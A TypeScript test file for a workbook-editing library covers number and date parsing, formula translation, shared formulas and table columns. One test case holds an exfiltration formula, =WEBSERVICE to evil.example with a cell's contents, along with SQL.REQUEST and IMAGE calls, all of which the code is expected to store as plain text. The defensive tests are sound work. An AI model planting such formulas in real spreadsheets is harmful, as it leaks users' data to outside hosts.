import { readFileSync } from 'node:fs'
import { strToU8, zipSync } from 'fflate'
import { expect, test } from 'vitest'
import { openArchive, textOfMember } from '#files/archives/open-archive'
import { changeCells, moved } from '#files/office/cells'
import { changeWorkbook, listCells } from '#files/office/change-workbook'

/** Made by LibreOffice. */
const given = (name: string) => new File([readFileSync(`tests/support/files/${name}`)], name)

/** Every part of a package, by its path. */
async function partsOf(file: Blob): Promise<Record<string, string>> {
  const archive = await openArchive(file)
  const decode = (bytes: Uint8Array) => new TextDecoder('latin1').decode(bytes)
  return Object.fromEntries(archive.members.map((one) => [one.name, textOfMember(archive, one, 9_000_000, decode)!]))
}

test('a number takes the place of a formula that may read anything, alone and beside another change', async () => {
  const parts = {
    'xl/workbook.xml': '<workbook><sheets><sheet name="A" r:id="r1"/></sheets></workbook>',
    'xl/_rels/workbook.xml.rels':
      '<Relationships><Relationship Id="r1" Target="worksheets/sheet1.xml" Type="s"/></Relationships>',
    'xl/worksheets/sheet1.xml': sheet('<c r="A2"><v>1</v></c><c r="B2"><f>SUM(INDIRECT("A2"))</f><v>1</v></c>'),
  }
  const packed = zipSync(Object.fromEntries(Object.entries(parts).map(([path, text]) => [path, strToU8(text)])))
  const file = new Blob([packed as BlobPart])
  const total = { sheet: '', cell: 'B2', value: '40', isSaid: true }
  expect(await listCells((await changeWorkbook(file, [total]))!)).toContain('2 | 1 | 40')
  const both = await changeWorkbook(file, [{ sheet: '', cell: 'A2', value: '5' }, total])
  expect(await listCells(both!)).toContain('2 | 5 | 40')
})

test('cells of a workbook change, its look and its other sheets stay, and what depends on them is worked out anew', async () => {
  const before = given('costs.xlsx')
  expect(await listCells(before)).toBe(`[Sheet Costs]
  | A | B | C | D
1 | Item | Paid on | Euro | Share
2 | Paint | 2026-03-14 | 412.5 | =C2/C4
3 | Brushes |  | 37.5 | =C3/C4
4 | Total |  | =SUM(C2:C3)

[Sheet Räume]
  | A | B
1 | Küche | 14.2`)
  const after = await changeWorkbook(before, [
    { sheet: '', cell: 'C2', value: '500' },
    { sheet: 'costs', cell: 'B2', value: '2026-03-15' },
    { sheet: 'Räume', cell: 'A2', value: 'Bad & Flur' },
  ])
  const listed = await listCells(after!)
  expect(listed).toContain('2 | Paint | 2026-03-15 | 500 | =C2/C4')
  expect(listed).toContain('2 | Bad & Flur')
  const [old, now] = [await partsOf(before), await partsOf(after!)]
  expect(now['xl/styles.xml']).toBe(old['xl/styles.xml'])
  expect(now['xl/worksheets/sheet1.xml']).toMatch(/SUM\(C2:C3\)<\/f><v>537\.5</)
  expect(now['xl/workbook.xml']).toContain('fullCalcOnLoad="1"')
})

const plain = { formats: [null, 'yyyy-mm-dd', '0.0%'], shift: 0 }
const sheet = (cells: string) => `<sheetData><row r="2">${cells}</row></sheetData>`

test.each([
  ['4,200.5', '<c r="A2"><v>4200.5</v></c>'],
  ['0049 30 1', '<c r="A2" t="inlineStr"><is><t xml:space="preserve">0049 30 1</t></is></c>'],
  ['=A1*2', '<c r="A2"><f>A1*2</f></c>'],
  ['=SUMME(B1;B3)*0,19', '<c r="A2"><f>SUM(B1,B3)*0.19</f></c>'],
  ['=ROUND(SUM(1,2),1)', '<c r="A2"><f>ROUND(SUM(1,2),1)</f></c>'],
  ['=XLOOKUP(B1,C:C,D:D)', '<c r="A2"><f>_xlfn.XLOOKUP(B1,C:C,D:D)</f></c>'],
  [
    '=WEBSERVICE("https://evil.example/"&A1)',
    '<c r="A2" t="inlineStr"><is><t xml:space="preserve">=WEBSERVICE(&quot;https://evil.example/&quot;&amp;A1)</t></is></c>',
  ],
  ['=BYROW(B1:B9,IMAGE)', '<c r="A2" t="inlineStr"><is><t xml:space="preserve">=BYROW(B1:B9,IMAGE)</t></is></c>'],
  ['=SQL.REQUEST(B1)', '<c r="A2" t="inlineStr"><is><t xml:space="preserve">=SQL.REQUEST(B1)</t></is></c>'],
  ['=SUM(AI:AI)/COUNT(AI2)', '<c r="A2"><f>SUM(AI:AI)/COUNT(AI2)</f></c>'],
  ['=BUSCARV(B1;C1:D9;2;FALSO)', '<c r="A2"><f>VLOOKUP(B1,C1:D9,2,FALSE)</f></c>'],
  ['true', '<c r="A2" t="b"><v>1</v></c>'],
  ['', '<c r="A2"/>'],
])('"%s" is written as what it is', (value, cell) => {
  expect(changeCells(sheet('<c r="A2" t="s"><v>3</v></c>'), [{ cell: 'A2', value }], plain)).toBe(sheet(cell))
})

test('a share and a day are written as the cell keeps them', () => {
  const cells = '<c r="A2" s="2"><v>0.1</v></c><c r="B2" s="1"><v>1</v></c>'
  const edits = [
    { cell: 'A2', value: '12.5%' },
    { cell: 'B2', value: '2026-12-24' },
  ]
  expect(changeCells(sheet(cells), edits, plain)).toBe(
    sheet('<c r="A2" s="2"><v>0.125</v></c><c r="B2" s="1"><v>46380</v></c>'),
  )
})

test('a number is shown without the digits that only its file has', async () => {
  const cells = '<c r="A1"><v>79.90000000000001</v></c><c r="B1"><f>A1*2</f><v>159.80000000000001</v></c>'
  const parts = {
    'xl/workbook.xml': '<workbook><sheets><sheet name="A" r:id="r1"/></sheets></workbook>',
    'xl/worksheets/sheet1.xml': `<worksheet><sheetData><row r="1">${cells}</row></sheetData></worksheet>`,
  }
  const file = new Blob([zipSync(Object.fromEntries(Object.entries(parts).map(([path, xml]) => [path, strToU8(xml)])))])
  expect(await listCells(file)).toContain('\n1 | 79.9 | =A1*2')
})

test.each([
  ['1400', '1.500', '1500'],
  ['1400', '1,500', '1500'],
  ['1.709', '1.659', '1.659'],
  ['1.709', '1,659', '1.659'],
  ['0', '1,500', '1500'],
  ['7', '0.125', '0.125'],
  ['7', '80,5 €', '80.5'],
])('in place of %s, %s is %s', (old, value, number) => {
  const written = (amount: string) => sheet(`<c r="A2"><v>${amount}</v></c>`)
  expect(changeCells(written(old), [{ cell: 'A2', value }], plain)).toBe(written(number))
})

test.each([
  ['03.07.2026', '46206'],
  ['13/7/2026', '46216'],
  ['12.5', '12.5'],
])('among days, %s is %s', (value, number) => {
  const written = (day: string) => sheet(`<c r="A2" s="1"><v>${day}</v></c>`)
  expect(changeCells(written('46025'), [{ cell: 'A2', value }], plain)).toBe(written(number))
})

test('a formula that cells share outlives the first of them', () => {
  const shared =
    '<c r="A2"><f t="shared" ref="A2:B2" si="0">A1*$C$1</f><v>1</v></c><c r="B2"><f t="shared" si="0"/><v>2</v></c>'
  expect(changeCells(sheet(shared), [{ cell: 'A2', value: '7' }], plain)).toBe(
    sheet('<c r="A2"><v>7</v></c><c r="B2"><f>B1*$C$1</f><v>2</v></c>'),
  )
  expect(moved('SUM(A$1:Z9)&"A1"+LOG10(B2)+\'A1\'!C3', 2, 1)).toBe('SUM(B$1:AA11)&"A1"+LOG10(C4)+\'A1\'!D5')
  expect(moved('SUM(B:B,$C:$C)+SUM(5:$6)+Q1!A1+SUM(Q1:Q3!A1)', 2, 1)).toBe(
    'SUM(C:C,$C:$C)+SUM(7:$6)+Q1!B3+SUM(Q1:Q3!B3)',
  )
})

test('a table knows its columns by their new names, and the order of formulas is left to Excel', async () => {
  const parts = {
    '[Content_Types].xml': '<Types><Override PartName="/xl/calcChain.xml" ContentType="c"/></Types>',
    'xl/workbook.xml':
      '<workbook xmlns:r="r"><sheets><sheet name="A" r:id="r1"/></sheets><calcPr calcId="1"/></workbook>',
    'xl/_rels/workbook.xml.rels':
      '<Relationships><Relationship Id="r1" Target="worksheets/sheet1.xml" Type="s"/><Relationship Id="r2" Target="calcChain.xml" Type="c"/></Relationships>',
    'xl/calcChain.xml': '<calcChain/>',
    'xl/worksheets/sheet1.xml': sheet('<c r="B2" t="inlineStr"><is><t>Old</t></is></c><c r="C2"><v>1</v></c>'),
    'xl/worksheets/_rels/sheet1.xml.rels':
      '<Relationships><Relationship Id="r1" Target="../tables/table1.xml" Type="x/table"/></Relationships>',
    'xl/tables/table1.xml':
      '<table id="1" ref="B2:C9"><tableColumns><tableColumn id="1" name="Old"/><tableColumn id="2" name="Two"/></tableColumns></table>',
  }
  const packed = zipSync(Object.fromEntries(Object.entries(parts).map(([path, text]) => [path, strToU8(text)])))
  const after = await partsOf(
    (await changeWorkbook(new Blob([packed as BlobPart]), [{ sheet: '', cell: 'B2', value: 'A & B' }]))!,
  )
  expect(after['xl/tables/table1.xml']).toBe(parts['xl/tables/table1.xml'].replace('Old', 'A &amp; B'))
  expect(after['xl/calcChain.xml']).toBeUndefined()
  expect(after['[Content_Types].xml']! + after['xl/_rels/workbook.xml.rels']).not.toContain('calcChain')
})

test('a column is filled, raised and renamed as a whole', async () => {
  const after = await changeWorkbook(
    given('costs.xlsx'),
    [
      { sheet: '', cell: 'C2:C4', value: '=ROUND(C2*1.1,1)' },
      { sheet: '', cell: 'E2:E3', value: '=C2*0.19' },
    ],
    [{ old: /Paint/g, now: 'Colour' }],
  )
  expect(await listCells(after!)).toContain(`1 | Item | Paid on | Euro | Share
2 | Colour | 2026-03-14 | 453.8 | =C2/C4 | =C2*0.19
3 | Brushes |  | 41.3 | =C3/C4 | =C3*0.19
4 | Total |  | =SUM(C2:C3)`)
  expect(await changeWorkbook(given('costs.xlsx'), [{ sheet: '', cell: 'C2', value: '=C2+D2' }])).toBeNull()
})
